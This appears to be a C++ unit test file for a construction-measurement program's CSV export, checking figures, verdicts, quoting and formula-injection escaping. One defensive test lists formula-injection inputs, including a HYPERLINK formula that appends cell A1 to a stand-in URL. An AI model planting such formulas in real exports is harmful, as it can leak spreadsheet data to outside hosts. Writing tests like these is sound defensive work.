// The spreadsheet table of a project, byte for byte.
#include "tests/report/Export_test_fixture.h"
#include "report/Csv_export.h"
#include "model/Acceptance_rule.h"
#include "model/Batch_judgement.h"
#include "model/Element_summary.h"
#include "model/Reading_figures.h"

#include <QBuffer>

#include <cstring>
#include <string>
#include <vector>

#include <gtest/gtest.h>

namespace {

QByteArray Csv_Of(const Depth_Project &project)
{
    QBuffer buffer;
    buffer.open(QIODevice::WriteOnly);
    EXPECT_TRUE(Write_Project_Csv(project, buffer));
    return buffer.data();
}

// The four columns of a component's figures, as the model gives them to every output.
std::string Figure_Fields(const Depth_Element &element)
{
    const Reading_Figures figures = Figures_Of(element);
    return figures.Mean_Text() + "," + figures.Range_Text() + "," + figures.Deviation_Text() + "," +
           Component_Verdict_Text(element, Default_Rule());
}

TEST(Csv_Export, Fixture_Gives_The_Exact_Table)
{
    Depth_Project project;
    export_test::Fill_Fixture(project);
    for (const auto &element : project.Elements)
        element->Compute_Statistics();
    EXPECT_EQ(Csv_Of(project), export_test::Fixture_Csv());
}

TEST(Csv_Export, Pass_Column_Shows_The_Flags_The_Component_Holds)
{
    Depth_Project project;
    export_test::Add_Component(project, "x", "d", 10, 2, -3, {12, 99});
    project.Get_Element(0)->Pass_Flags[1] = 1; // not recomputed by the export
    const QByteArray csv = Csv_Of(project);
    EXPECT_TRUE(csv.endsWith("1,x,,,d,10,2,-3,55.5,87,61.5,0.00%,1,12,2,不合格\r\n"
                             "1,x,,,d,10,2,-3,55.5,87,61.5,0.00%,2,99,89,合格\r\n"))
        << csv.toStdString();
}

// The component's figures come between its limits and the reading's columns, in the number
// forms of the workbook and the report: the exact mean rounded half away from zero to one
// decimal, 极差 in whole millimetres, 标准差 (n − 1) with one decimal, empty where there are too
// few readings; 判定 is the pass rate for a rule that judges readings, and the verdict of the
// rounded mean for one that judges components.
TEST(Csv_Export, Figures_And_Verdict_Of_Each_Component)
{
    struct Case {
        const char *Rule;
        int Design, Positive, Negative;
        std::vector<int> Readings;
        const char *Fields; // 平均值 to 判定, then the first reading's columns
    };
    const Case cases[] = {
        {"逐点判定", 10, 2, -3, {12, 13, 7, 6}, "9.5,7,3.5,50.00%,1,12"},
        {"逐点判定", 120, 8, -5, {114, 115}, "114.5,1,0.7,50.00%,1"},
        {"逐点判定", 120, 8, -5, {115, 114, 114}, "114.3,1,0.6,33.33%,1"},
        {"逐点判定", 0, 5, -5, {-3, -4}, "-3.5,1,0.7,100.00%,1"},
        {"逐点判定", 0, 5, -5, {-1, 0, 0, 0}, "-0.3,1,0.5,100.00%,1"},
        {"逐点判定", 0, 5, -5, {-1, 0, 0, 0, 0, 0, 0, 0, 0, 0, 0, 0, 0, 0, 0, 0, 0, 0, 0, 0}, "-0.1,1,0.2,100.00%,1"},
        {"逐点判定", 10, 0, 0, {10, 10, 10}, "10.0,0,0.0,100.00%,1"},
        {"逐点判定", 10, 2, -3, {30}, "30.0,0,,0.00%,1,30"},
        {"逐点判定", 10, 2, -3, {}, ",,,—,,,,\r\n"},
        // A mean of 114.67 against a lower limit of 115 rounds to 115 and passes; 114.33 does not.
        {"GB 50204-2015 楼板厚度", 120, 10, -5, {114, 115, 115}, "114.7,1,0.6,合格,1,114"},
        {"GB 50204-2015 楼板厚度", 120, 10, -5, {114, 114, 115}, "114.3,1,0.6,不合格,1,114"},
        {"GB 50204-2015 楼板厚度", 120, 10, -5, {}, ",,,—,,,,\r\n"},
        {"GB 50204-2015 板钢筋保护层", 30, 8, -5, {20, 30, 38, 39}, "31.8,19,8.8,50.00%,1,20"},
    };
    for (const Case &c : cases) {
        SCOPED_TRACE(testing::PrintToString(c.Readings));
        Depth_Project project;
        const Acceptance_Rule *rule = Find_Rule(c.Rule);
        ASSERT_NE(rule, nullptr) << c.Rule;
        project.Rule = *rule;
        export_test::Add_Component(project, "x", "d", c.Design, c.Positive, c.Negative, {});
        Depth_Element &element = *project.Get_Element(0);
        for (const int reading : c.Readings)
            element.Depths[element.Points_Num++] = reading;
        element.Compute_Statistics();
        const std::string limits = "1,x,,,d," + std::to_string(c.Design) + "," + std::to_string(c.Positive) + "," +
                                   std::to_string(c.Negative) + ",";
        const std::string csv = Csv_Of(project).toStdString();
        const std::size_t row = csv.find("\r\n") + 2;
        EXPECT_EQ(csv.substr(row, limits.size() + std::strlen(c.Fields)), limits + c.Fields);
    }
}

// A spreadsheet runs a field that begins with =, +, -, @, a tab or a carriage return as a formula;
// such texts get a leading apostrophe, inside the quotes where the field needs them. Numbers,
// negative ones too, stay as they are.
TEST(Csv_Export, Texts_That_Look_Like_Formulas_Get_An_Apostrophe)
{
    struct Case {
        const char *Name;
        const char *Field;
    };
    const Case cases[] = {
        {"=1+1", "'=1+1"},
        {"+1", "'+1"},
        {"-1", "'-1"},
        {"@A1", "'@A1"},
        {"\tx", "'\tx"},
        {"\rx", "\"'\rx\""},
        {"=HYPERLINK(\"http://x\"&A1,\"x\")", "\"'=HYPERLINK(\"\"http://x\"\"&A1,\"\"x\"\")\""},
        {"a=1", "a=1"},
        {"1-2", "1-2"},
        {" =1", " =1"},
        {"", ""},
    };
    for (const Case &c : cases) {
        Depth_Project project;
        export_test::Add_Component(project, c.Name, "=TODAY()", 10, 2, -3, {6});
        project.Get_Element(0)->Compute_Statistics();
        const std::string row = std::string("1,") + c.Field + ",,,'=TODAY(),10,2,-3,6.0,0,,0.00%,1,6,-4,不合格\r\n";
        EXPECT_TRUE(Csv_Of(project).endsWith(row.c_str())) << testing::PrintToString(c.Name) << "\n"
                                                           << Csv_Of(project).toStdString();
    }
}

// The location and the remark follow the name, as texts under the same formula guard and
// quoting; they are UTF-8 already and may hold what code page 936 cannot.
TEST(Csv_Export, Location_And_Remark_Follow_The_Name_As_Guarded_Texts)
{
    struct Case {
        const char *Location;
        const char *Remark;
        const char *Fields;
    };
    const Case cases[] = {
        {"3号楼 5层 B-C/2-3轴", "", "3号楼 5层 B-C/2-3轴,"},
        {"=1+1", "@SUM(A1)", "'=1+1,'@SUM(A1)"},
        {"A,B", "两行\r\n备注", "\"A,B\",\"两行\r\n备注\""},
        {"", "균열 😀", ",균열 😀"},
        {"-1层", "say \"hi\"", "'-1层,\"say \"\"hi\"\"\""},
    };
    for (const Case &c : cases) {
        Depth_Project project;
        export_test::Add_Component(project, "x", "d", 10, 2, -3, {6});
        project.Get_Element(0)->Location = c.Location;
        project.Get_Element(0)->Remark = c.Remark;
        project.Get_Element(0)->Compute_Statistics();
        const std::string row = std::string("1,x,") + c.Fields + ",d,10,2,-3,6.0,0,,0.00%,1,6,-4,不合格\r\n";
        EXPECT_TRUE(Csv_Of(project).endsWith(row.c_str())) << c.Location << "\n" << Csv_Of(project).toStdString();
    }
}

TEST(Csv_Export, Empty_Project_Gives_The_Header_Alone)
{
    Depth_Project project;
    const QByteArray csv = Csv_Of(project);
    EXPECT_TRUE(csv.startsWith("\xEF\xBB\xBF构件序号,"));
    EXPECT_EQ(csv.count("\r\n"), 1);
}

// Each character that ends or breaks a field makes the name quoted on its own.
TEST(Csv_Export, Name_Is_Quoted_Exactly_When_It_Must_Be)
{
    const struct {
        const char *Name;
        const char *Field;
    } cases[] = {
        {"A,1", "\"A,1\""},         {"say \"hi\"", "\"say \"\"hi\"\"\""}, {"two\nlines", "\"two\nlines\""},
        {"cr\rhere", "\"cr\rhere\""}, {"plain name", "plain name"},          {"semi;colon", "semi;colon"},
    };
    for (const auto &c : cases) {
        Depth_Project project;
        export_test::Add_Component(project, c.Name, "d", 10, 8, -5, {});
        const QByteArray row = QByteArray("1,") + c.Field + ",,,d,10,8,-5,,,,—,,,,\r\n";
        const QByteArray csv = Csv_Of(project);
        EXPECT_TRUE(csv.endsWith(row)) << c.Name << "\n" << csv.toStdString();
    }
}

TEST(Csv_Export, Deviation_Does_Not_Overflow)
{
    Depth_Project project;
    export_test::Add_Component(project, "x", "d", INT32_MIN, 0, 0, {INT32_MAX});
    EXPECT_TRUE(Csv_Of(project).endsWith(",1,2147483647,4294967295,不合格\r\n"));
}

// Small numbers are copied from a table and the others converted: both sides of each edge.
TEST(Csv_Export, Numbers_On_Both_Sides_Of_The_Fast_Path_Are_Exact)
{
    const int32_t readings[] = {0, 9, 10, 99, 100, 999, 1000, 12345, -1, -9, -10, -999, -1000, INT32_MAX, INT32_MIN};
    for (const int32_t reading : readings) {
        Depth_Project project;
        export_test::Add_Component(project, "x", "d", 0, 0, 0, {reading});
        project.Get_Element(0)->Compute_Statistics();
        const std::string number = std::to_string(reading);
        const std::string row = "1,x,,,d,0,0,0," + number + ".0,0,," + (reading == 0 ? "100.00%" : "0.00%") + ",1," +
                                number + "," + number + (reading == 0 ? ",合格" : ",不合格") + "\r\n";
        EXPECT_TRUE(Csv_Of(project).endsWith(row.c_str())) << reading;
    }
}

// Rows are handed over in pieces: a table of many pieces, and a row longer than a piece (a very
// long name), come out exactly as each row written on its own.
TEST(Csv_Export, Rows_Across_Pieces_Come_Out_Whole)
{
    Depth_Project project;
    export_test::Add_Component(project, std::string(300000, 'n').c_str(), "d", 5, 1, -1, {4, 5});
    for (int c = 0; c < 3000; ++c)
        export_test::Add_Component(project, ("c" + std::to_string(c)).c_str(), "d", 100, 8, -5,
                                   {90 + c % 30, 100, 1000 + c, -c});
    std::string expected = "\xEF\xBB\xBF构件序号,构件名称,部位,备注,检测日期,设计厚度(mm),允许正偏差(mm),允许负偏差(mm),"
                           "平均值(mm),极差(mm),标准差(mm),判定,测点序号,厚度值(mm),偏差(mm),是否合格\r\n";
    unsigned number = 0;
    for (const auto &element : project.Elements) {
        element->Compute_Statistics();
        const std::string component = std::to_string(++number) + "," + element->Name.str() + ",,,d," +
                                      std::to_string(element->Design_Depth) + "," +
                                      std::to_string(element->Positive_Limit) + "," +
                                      std::to_string(element->Negative_Limit) + "," + Figure_Fields(*element) + ",";
        for (int i = 0; i < element->Points_Num; ++i)
            expected += component + std::to_string(i + 1) + "," + std::to_string(element->Depths[i]) + "," +
                        std::to_string(element->Depths[i] - element->Design_Depth) + "," +
                        Verdict_Text(element->Pass_Flags[i] != 0) + "\r\n";
    }
    const QByteArray csv = Csv_Of(project);
    ASSERT_GT(csv.size(), 1000000);
    EXPECT_TRUE(csv.toStdString() == expected); // not printed: a megabyte
}

TEST(Csv_Export, Refused_Write_Is_Reported)
{
    Depth_Project project;
    export_test::Fill_Fixture(project);
    QBuffer closed; // never opened: every write fails
    EXPECT_FALSE(Write_Project_Csv(project, closed));
}

} // namespace
